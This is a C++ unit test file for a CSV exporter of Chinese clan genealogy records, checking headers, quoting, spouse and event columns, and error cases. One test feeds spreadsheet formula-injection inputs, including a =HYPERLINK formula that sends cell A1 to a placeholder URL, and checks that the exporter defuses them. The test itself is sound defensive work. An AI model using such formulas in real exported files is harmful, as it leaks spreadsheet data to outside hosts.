#include "PersonTableCsv.h"
#include "GedcomTesting.h"
#include "TableTesting.h"

#include <gtest/gtest.h>

namespace {

// The fields of one CSV line, unquoted, joined by commas.
QByteArray Line(const std::vector<const char*>& fields) {
    QByteArray line;
    for (size_t i = 0; i < fields.size(); ++i)
        line += (i > 0 ? "," : "") + QByteArray(fields[i]);
    return line + "\r\n";
}

TEST(PersonTableCsv, OneQuotedRowPerPersonBehindAHeader) {
    GenealogyContent content = ContentOf(
        {{1, "张德明", 1}, {2, "张文", 2}, {3, "张小", 3}, {2, "张武", 4}, {3, "张小", 3}});
    PersonFields& founder = content.records[1];
    founder.birth = Cp("1572-03-05");
    founder.death = Cp("乾隆三十年三月初五");
    founder.burial = Cp("后山, 祖茔");
    founder.spouseName = Cp("李氏");
    founder.spouseBirth = Cp("1600");
    founder.description = Cp("号\"松溪\"。\n育二子。");
    const std::optional<QByteArray> table = PersonTableCsv(content, WesternDigitsDate);
    ASSERT_TRUE(table);
    const std::vector<const char*> blankSpouse(10, "");
    const auto withSpouse = [](std::vector<const char*> own, std::vector<const char*> spouse) {
        own.insert(own.end(), spouse.begin(), spouse.end());
        return own;
    };
    EXPECT_EQ(
        *table,
        "\xEF\xBB\xBF" +
            Line({"编号",
                  "世代",
                  "姓名",
                  "性别",
                  "父亲编号",
                  "父亲姓名",
                  "生母",
                  "字",
                  "号",
                  "其他名字",
                  "排行",
                  "房",
                  "承继",
                  "诞辰",
                  "诞辰（公历）",
                  "逝辰",
                  "逝辰（公历）",
                  "卒葬",
                  "居住地",
                  "在世",
                  "公开范围",
                  "来源",
                  "生平",
                  "配偶1身份",
                  "配偶1姓",
                  "配偶1名",
                  "配偶1出身",
                  "配偶1诞辰",
                  "配偶1诞辰（公历）",
                  "配偶1逝辰",
                  "配偶1逝辰（公历）",
                  "配偶1卒葬",
                  "配偶1备注"}) +
            Line(withSpouse({"1",
                             "1",
                             "张德明",
                             "男",
                             "",
                             "",
                             "",
                             "",
                             "",
                             "",
                             "",
                             "",
                             "",
                             "1572-03-05",
                             "1572-03-05（儒略历）",
                             "乾隆三十年三月初五",
                             "",
                             "\"后山, 祖茔\"",
                             "",
                             "",
                             "公开",
                             "",
                             "\"号\"\"松溪\"\"。\n育二子。\""},
                            {"", "李氏", "", "", "1600", "1600", "", "", "", ""})) +
            Line(withSpouse({"2", "2", "张文", "男", "1", "张德明", "", "", "",     "", "", "",
                             "",  "",  "",     "",   "",  "",       "", "", "公开", "", ""},
                            blankSpouse)) +
            Line(withSpouse({"3", "3", "张小", "男", "2", "张文", "", "", "",     "", "", "",
                             "",  "",  "",     "",   "",  "",     "", "", "公开", "", ""},
                            blankSpouse)) +
            Line(withSpouse({"4", "2", "张武", "男", "1", "张德明", "", "", "",     "", "", "",
                             "",  "",  "",     "",   "",  "",       "", "", "公开", "", ""},
                            blankSpouse)));
}

// A name such as =HYPERLINK(...) once ran as a live link in a spreadsheet.
TEST(PersonTableCsv, ACellAFormulaCouldStartIsWrittenAsText) {
    const struct {
        const char* text;
        const char* cell;
    } cases[] = {
        {"=HYPERLINK(\"http://x?y=\"&A1,\"click\")",
         "\"'=HYPERLINK(\"\"http://x?y=\"\"&A1,\"\"click\"\")\""},
        {"=4+4", "'=4+4"},
        {"+1", "'+1"},
        {"-2", "'-2"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\t甲", "'\t甲"},
        {"\r乙", "\"'\r乙\""},
        {"张=三", "张=三"},
        {"'丙", "'丙"},
    };
    for (const auto& c : cases) {
        GenealogyContent content = ContentOf({{1, c.text, 1}});
        content.records[1].burial = Cp(c.text);
        PersonSpouse spouse;
        spouse.origin = QString::fromUtf8(c.text);
        content.personRecords[1].spouses = {spouse};
        const std::optional<QByteArray> table = PersonTableCsv(content, WesternDigitsDate);
        ASSERT_TRUE(table) << c.text;
        EXPECT_TRUE(table->endsWith(Line(
            {"1",    "1", c.cell, "男",   "", "", "", "", "", "",     "", "", "", "", "", "", "",
             c.cell, "",  "",     "公开", "", "", "", "", "", c.cell, "", "", "", "", "", ""})))
            << c.text << "\n"
            << table->data();
    }
}

TEST(PersonTableCsv, EveryFieldOfTheRecordHasItsColumnsAndEveryEventItsGroup) {
    const std::optional<QByteArray> table = PersonTableCsv(TwoWivesClan(), WesternDigitsDate);
    ASSERT_TRUE(table);
    const std::vector<QStringList> rows = CsvRows(*table);
    ASSERT_EQ(rows.size(), 6u); // the header and five persons
    for (const QStringList& row : rows)
        EXPECT_EQ(row.size(), rows.front().size()) << row.join(QLatin1Char('|')).toStdString();
    const struct {
        size_t row;
        const char* title;
        QString cell;
    } cases[] = {
        {1, "性别", QStringLiteral("男")},
        {1, "字", QStringLiteral("子明")},
        {1, "号", QStringLiteral("松溪")},
        {1, "其他名字", QStringLiteral("乳名：阿大；德")},
        {1, "排行", QStringLiteral("长")},
        {1, "房", QStringLiteral("长房")},
        {1, "居住地", QStringLiteral("平阳")},
        {1, "在世", QStringLiteral("否")},
        {1, "公开范围", QStringLiteral("族内")},
        {1, "来源", QStringLiteral("光绪谱 卷三页12（序）")},
        {1, "逝辰（公历）", QStringLiteral("1640")},
        {1, "配偶1身份", QStringLiteral("原配")},
        {1, "配偶1姓", QStringLiteral("李")},
        {1, "配偶1出身", QStringLiteral("某村李公之女")},
        {1, "配偶1诞辰（公历）", QStringLiteral("1575")},
        {1, "配偶2身份", QStringLiteral("继配")},
        {1, "配偶2姓", QStringLiteral("王")},
        {1, "配偶2名", QStringLiteral("秀")},
        {1, "配偶2逝辰", QStringLiteral("1650-02-03")},
        {1, "配偶2逝辰（公历）", QStringLiteral("1650-02-03")},
        {1, "配偶2卒葬", QStringLiteral("西山")},
        {1, "配偶2备注", QStringLiteral("'=续娶")},
        {1, "事件1类别", QStringLiteral("任职")},
        {1, "事件1日期（公历）", QStringLiteral("1600")},
        {1, "事件1地点", QStringLiteral("县学")},
        {1, "事件1备注", QStringLiteral("教谕")},
        {1, "事件2日期", QStringLiteral("1610-05")},
        {1, "事件2日期（公历）", QStringLiteral("1610-05")},
        {2, "姓名", QStringLiteral("张文")},
        {2, "生母", QStringLiteral("李")},
        {2, "配偶1姓", QString()},
        {3, "姓名", QStringLiteral("张小")},
        {3, "父亲姓名", QStringLiteral("张文")},
        {3, "承继", QStringLiteral("出嗣：4/2（张小）")},
        {4, "姓名", QStringLiteral("张武")},
        {4, "生母", QStringLiteral("王秀")},
        {4, "事件1类别", QString()},
        {5, "性别", QStringLiteral("女")},
        {5, "生母", QStringLiteral("第2位配偶")},
        {5, "父亲姓名", QStringLiteral("张武")},
        {5, "事件1类别", QStringLiteral("婚")},
        {5, "事件1备注", QStringLiteral("适陈")},
    };
    for (const auto& c : cases)
        EXPECT_EQ(CellUnder(rows, c.row, c.title), c.cell) << c.row << " " << c.title;
    EXPECT_EQ(rows.front().back(), QStringLiteral("事件2备注"));
}

TEST(PersonTableCsv, NothingWhenCancelledOrTheTreeIsBroken) {
    GenealogyContent content = TwoWivesClan();
    EXPECT_FALSE(PersonTableCsv(content, WesternDigitsDate, [](int, int) { return false; }));
    ++content.tree.entries[0].childCount;
    EXPECT_FALSE(PersonTableCsv(content, WesternDigitsDate));
}

} // namespace
